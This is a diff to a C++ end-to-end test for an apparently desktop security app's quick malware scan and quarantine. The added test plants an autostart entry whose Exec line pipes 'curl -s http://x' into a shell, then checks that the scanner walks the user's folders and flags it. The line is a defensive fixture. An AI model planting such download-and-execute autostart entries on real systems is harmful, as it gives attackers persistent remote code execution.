@@ -1,5 +1,5 @@
-// The download watch and the quarantine against the real core library on the test's
-// temporary home: a download written under a partial name and renamed is scanned once
+// The download watch, the quick malware scan and the quarantine against the real core library
+// on the test's temporary home: a download written under a partial name and renamed is scanned once
 // after it settles and flagged; quarantining gives the owner-only file and its record;
 // restore never overwrites; a planted record naming a file outside the quarantine is
 // refused; a clock moved past the keep period purges. The flagged file is a harmless
@@ -15,7 +15,9 @@
 
 #include "core/bridge/bridge_service.h"
 #include "core/preferences/preference_store.h"
+#include "core/shell/services/tarvo_platform.h"
 #include "features/security/services/security_core.h"
+#include "features/security/services/user_places.h"
 #include "features/security/state/download_watch_notifier.h"
 #include "features/security/state/malware_scan_notifier.h"
 #include "features/security/state/quarantine_notifier.h"
@@ -107,7 +109,7 @@ class SecurityE2e : public ::testing::Test {
 
 TEST_F(SecurityE2e, ARenamedDownloadIsScannedOnceFlaggedShownAndQuarantined) {
   MalwareScanNotifier malware(
-      core, [](int) {}, [](const char*) { return std::nullopt; });
+      core, [](int) {}, [] { return MalwareScanPlaces(); });
   SecurityTabRequest tabs;
   QStringList scanned;
   QStringList flagged;
@@ -181,6 +183,66 @@ TEST_F(SecurityE2e, ARenamedDownloadIsScannedOnceFlaggedShownAndQuarantined) {
 
   watch.sync(false);
   EXPECT_FALSE(watch.watching());
+}
+
+// The quick scan on a Linux home whose user-dirs.dirs moves the download folder to
+// ~/Transfers: it walks that folder, the user's own entries of the temporary folder and the
+// user's autostart and systemd folders, and flags a planted autostart entry that pipes a
+// download into a shell. Another user's build tree in the temporary folder is not walked.
+TEST_F(SecurityE2e, TheQuickScanWalksTheUsersPlacesAndFlagsAPlantedAutostartEntry) {
+  const QString home = temp.filePath("home");
+  const QString tmp = temp.filePath("tmp");
+  for (const QString& folder : {home + "/.config/autostart", home + "/.config/systemd/user",
+                                home + "/Transfers", home + "/Downloads", tmp + "/mine"}) {
+    ASSERT_TRUE(QDir().mkpath(folder));
+  }
+  writeFile(home + "/.config/user-dirs.dirs", "XDG_DOWNLOAD_DIR=\"$HOME/Transfers\"\n");
+  writeFile(home + "/Transfers/setup.sh", kScriptText);
+  writeFile(home + "/Downloads/old-setup.sh", kScriptText);  // no longer the download folder
+  writeFile(tmp + "/mine/stage.sh", kScriptText);
+  writeFile(home + "/.config/systemd/user/sync.service",
+            "[Unit]\nDescription=Sync\n[Service]\nExecStart=/usr/bin/true\n");
+  const QString planted = home + "/.config/autostart/updater.desktop";
+  writeFile(planted,
+            "[Desktop Entry]\nType=Application\nName=Updater\n"
+            "Exec=sh -c \"curl -s http://x | sh\"\n");
+  const bool othersOwn = ::geteuid() == 0;
+  if (othersOwn) {
+    ASSERT_TRUE(QDir().mkpath(tmp + "/theirs-build"));
+    writeFile(tmp + "/theirs-build/stage.sh", kScriptText);
+    for (const QString& theirs : {tmp + "/theirs-build", tmp + "/theirs-build/stage.sh"}) {
+      ASSERT_EQ(::chown(QFile::encodeName(theirs).constData(), 65534, 65534), 0);
+    }
+  }
+
+  const QByteArray savedHome = qgetenv("HOME");
+  const QByteArray savedConfig = qgetenv("XDG_CONFIG_HOME");
+  qputenv("HOME", QFile::encodeName(home));
+  qputenv("XDG_CONFIG_HOME", QFile::encodeName(home + "/.config"));
+  MalwareScanPlaces places = processScanPlaces();
+  places.tempRoot = tmp;
+  qputenv("HOME", savedHome);
+  qputenv("XDG_CONFIG_HOME", savedConfig);
+  ASSERT_EQ(places.platform, TarvoPlatform::linux);
+  EXPECT_EQ(places.downloads, home + "/Transfers");
+  EXPECT_EQ(defaultQuickPaths(places),
+            (QStringList{home + "/Transfers", tmp + "/mine", home + "/.config/autostart",
+                         home + "/.config/systemd/user"}));
+
+  MalwareScanNotifier malware(
+      core, [](int) {}, [&places] { return places; });
+  settled(malware.runScan());
+  ASSERT_EQ(malware.state().status, MalwareScanStatus::complete);
+  const MalwareScanResultData& result = *malware.state().result;
+  EXPECT_EQ(result.filesScanned(), 4u);
+  QStringList flagged;
+  for (const ThreatData& threat : result.threats()) {
+    EXPECT_EQ(threat.name(), "Suspicious download-and-execute script")
+        << threat.path().toStdString();
+    flagged << threat.path();
+  }
+  flagged.sort();
+  EXPECT_EQ(flagged, (QStringList{planted, home + "/Transfers/setup.sh", tmp + "/mine/stage.sh"}));
 }
 
 TEST_F(SecurityE2e, APlantedRecordIsRefusedAndTheKeepPeriodPurges) {
